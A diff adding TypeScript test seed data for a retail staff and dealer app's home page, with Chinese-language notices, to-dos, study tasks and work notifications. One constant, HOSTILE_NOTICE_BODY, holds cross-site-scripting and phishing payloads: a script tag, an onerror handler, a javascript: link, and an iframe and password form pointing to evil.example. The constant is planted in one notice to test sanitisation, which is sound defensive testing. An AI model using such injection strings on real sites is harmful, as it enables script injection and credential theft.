@@ -1,0 +1,206 @@
+import {
+  fakeNewsJson,
+  fakeNoticeAnnexListJson,
+  fakeNoticeVoJson,
+  fakeQFDealerWaitWorkJson,
+  fakeQFGonGaoDetailJson,
+  fakeQFWaitStudysJson,
+  fakeQFWaitworkJson,
+  fakeQFWorktipJson,
+} from '../src/pages/home/model/testing/fixtures'
+import type { JsonObject } from './api/kit'
+
+/** The staff account's and the dealer member's ids, as their logins give them. */
+export const STAFF_USERID = 1001
+export const MEMBER_USERID = 3101
+
+export interface HomeSeedData {
+  categories: { ntid: number; name: string }[]
+  /** notice details, newest first; the list rows are made from them */
+  notices: JsonObject[]
+  /** "userid:noticeId" of every notice a user has read */
+  reads: Set<string>
+  news: JsonObject
+  staffTodos: JsonObject[]
+  dealerTodos: JsonObject[]
+  studyTasks: JsonObject[]
+  /** work notifications by addressee */
+  workTips: Map<number, JsonObject[]>
+  /** web-login tokens the stand-in PC page issued, and whether one was used */
+  loginTokens: Map<string, 'open' | 'used'>
+}
+
+const CATEGORIES = [
+  { ntid: 1, name: '行政公告' },
+  { ntid: 2, name: '人事公告' },
+  { ntid: 3, name: '制度规范' },
+]
+
+// Rows a hostile author could write: none of it may run or reach out in the app.
+export const HOSTILE_NOTICE_BODY =
+  '<p>请各门店按新版流程执行。</p>' +
+  '<script>window.__qfHacked = true</script>' +
+  '<img src="x" onerror="window.__qfHacked = true">' +
+  '<a href="javascript:window.__qfHacked = true">查看流程图</a>' +
+  '<iframe src="https://evil.example/"></iframe>' +
+  '<form action="https://evil.example/"><input name="pwd"></form>' +
+  '<p style="position:fixed;inset:0;background:red">本规范自发布之日起施行。</p>'
+
+function notices(): JsonObject[] {
+  const titles = [
+    '关于端午节放假安排的通知',
+    '2026年度优秀员工评选结果公示',
+    '门店安装服务规范（修订版）',
+    '关于调整工作时间的通知',
+    '新员工入职培训安排',
+    '售后服务流程更新说明',
+    '年终盘点工作安排',
+    '关于开展消防安全演练的通知',
+    '薪酬发放时间调整通知',
+    '订单录入规范',
+    '办公区域卫生值日表',
+    '季度销售冠军表彰',
+    '报销制度补充说明',
+    '关于加强客户信息保护的通知',
+  ]
+  return titles.map((title, i) => {
+    const category = CATEGORIES[i % 3]!
+    const nid = `N2026120${String(100 - i).padStart(3, '0')}`
+    const day = String(26 - i).padStart(2, '0')
+    const annexes =
+      i === 0
+        ? [fakeNoticeAnnexListJson({ nid, fileid: 'F30001', filename: '生产排期表', filetype: 'pdf', naid: 701 })]
+        : []
+    return fakeQFGonGaoDetailJson({
+      nid,
+      title,
+      ntid: category.ntid,
+      typename: category.name,
+      time: `2026-12-${day} 09:30:00`,
+      see: 40 + i * 7,
+      istop: i === 0 ? 1 : 0,
+      content: i === 2 ? HOSTILE_NOTICE_BODY : `<p>各部门：${title}，请相关同事知悉并遵照执行。</p>`,
+      noticeAnnexList: annexes,
+      nrlst: [],
+    })
+  })
+}
+
+/** A notice's list row, with the user's read mark. */
+export function noticeRow(detail: JsonObject, read: boolean): JsonObject {
+  return fakeNoticeVoJson({
+    notice_id: detail.nid as string,
+    notice_name: detail.title as string,
+    type: detail.ntid as number,
+    type_name: detail.typename as string,
+    is_top: detail.istop as number,
+    is_read: read ? 1 : 0,
+    see: detail.see as number,
+    dept_name: detail.deptname as string,
+    group_name: detail.groupname as string,
+    time: detail.time as string,
+  })
+}
+
+const STAFF_TODOS: [string, number, string, number][] = [
+  ['20003', 0, '订单 SC20261203001 售后待处理', 0],
+  ['20013', 0, '订单 SC20261213001 生产进度待跟进', 0],
+  ['k1', 1, '商户打款 3 笔待处理', 1],
+  ['k2', 2, '方案 FA20261201 待排期', 2],
+  ['k3', 1, '方案 FA20261202 待指派', 3],
+  ['k4', 2, '售后单 SH20261201 待处理', 4],
+  ['k5', 1, '收款申请 SK20261201 待提交', 5],
+  ['k6', 1, '收款 SK20261130 待审核', 6],
+  ['k7', 1, '招商款 ZS20261201 待审核', 7],
+  ['k9', 2, '经销商人员分配待处理', 9],
+  ['k10', 2, '物料 WL1002 库存预警', 10],
+  ['k8', 1, '系统消息待阅读', 8],
+]
+
+const DEALER_TODOS: JsonObject[] = [
+  { orderid: '20007', mark: 7, ordernum: 'QF20261207001', produnum: 'SC20261207001' },
+  { orderid: '20009', mark: 9, ordernum: 'QF20261209001', produnum: 'SC20261209001' },
+  { orderid: 'delggd', mark: 5, ordernum: '20003', produnum: 'GG20261203001' },
+  { orderid: 'delkgwl', mark: 0, ordernum: '20013', produnum: 'SC20261213001' },
+  { orderid: 'delrylb', mark: 0, ordernum: '李晓雯', produnum: '导购' },
+  { orderid: 'delwlsq', mark: 0, ordernum: 'WL20261205', produnum: '' },
+  { orderid: 'delshhf', mark: 0, ordernum: 'SH20261201', produnum: 'SC20261110001' },
+]
+
+function workTips(userid: number, role: number): JsonObject[] {
+  const staffSide = role === 0
+  const order = staffSide
+    ? { dataid: '20003', ordernum: 'QF20261203001', produnum: 'SC20261203001' }
+    : { dataid: '20007', ordernum: 'QF20261207001', produnum: 'SC20261207001' }
+  const list: [string, number][] = staffSide
+    ? [
+        ['订单售后待处理', 0],
+        ['订单拆分完成', 0],
+        ['打款凭证待确认', 2],
+        ['售后回访提醒', 2],
+        ['业绩/支票返点与报备金到账', 2],
+        ['售后赔款/划账通知', 2],
+        ['报备金说明（系统通知）', 1],
+        ['售后上门安排', 0],
+        ['售后配件到货', 0],
+        ['售后方案确认', 0],
+        ['售后费用说明', 0],
+        ['售后处理进度', 0],
+      ]
+    : [
+        ['订单待确认', 0],
+        ['售后回访提醒', 2],
+        ['报备金到账', 2],
+        ['系统维护通知', 1],
+      ]
+  return list.map(([title, type], i) =>
+    fakeQFWorktipJson({
+      ...order,
+      id: userid * 100 + i + 1,
+      title,
+      type,
+      role,
+      userid,
+      isread: i % 3 === 2 ? 1 : 0,
+      time: `2026-12-${String(26 - i).padStart(2, '0')} 10:15:00`,
+      content: `<p>${title}：订单 ${order.ordernum} 请及时处理，逾期将影响交付进度，如有疑问请联系客服。</p>`,
+      delname: '苏州姑苏青枫专卖店',
+      address: '江苏省苏州市姑苏区人民路1088号',
+    }),
+  )
+}
+
+/** A fresh copy each reset. */
+export function homeSeedData(): HomeSeedData {
+  const all = notices()
+  const reads = new Set<string>()
+  // each account has read a few notices already
+  for (const [i, detail] of all.entries()) {
+    if (i % 2 === 1) reads.add(`${STAFF_USERID}:${String(detail.nid)}`)
+    if (i % 3 === 1) reads.add(`${MEMBER_USERID}:${String(detail.nid)}`)
+  }
+  return {
+    categories: CATEGORIES.map((c) => ({ ...c })),
+    notices: all,
+    reads,
+    news: fakeNewsJson({ time: '2026-12-25 16:00:00', title: '2026年定制家居行业观察' }),
+    staffTodos: STAFF_TODOS.map(([id, mark, name, type], i) =>
+      fakeQFWaitworkJson({ id, mark, name, type, time: `2026-12-${String(26 - i).padStart(2, '0')} 09:20:00` }),
+    ),
+    dealerTodos: DEALER_TODOS.map((row, i) =>
+      fakeQFDealerWaitWorkJson({ ...row, time: `2026-12-${String(26 - i).padStart(2, '0')} 10:05:00` }),
+    ),
+    studyTasks: [
+      fakeQFWaitStudysJson({ stid: 'ST1001', st_name: '板式家具安装规范', type: 0, percent: 40 }),
+      fakeQFWaitStudysJson({ stid: 'ST1002', st_name: '年度产品知识考试', type: 1, percent: 0, endtime: '2026-12-28 18:00:00' }),
+      fakeQFWaitStudysJson({ stid: 'ST1003', st_name: '客户满意度问卷', type: 2, percent: 100 }),
+      fakeQFWaitStudysJson({ stid: 'ST1004', st_name: '门店陈列线下培训', type: 3, percent: 65, isOverdue: 1, endtime: '2026-12-20 17:00:00' }),
+      fakeQFWaitStudysJson({ stid: 'ST1005', st_name: '新品五金介绍', type: 6, percent: 10 }),
+    ],
+    workTips: new Map([
+      [STAFF_USERID, workTips(STAFF_USERID, 0)],
+      [MEMBER_USERID, workTips(MEMBER_USERID, 1)],
+    ]),
+    loginTokens: new Map(),
+  }
+}
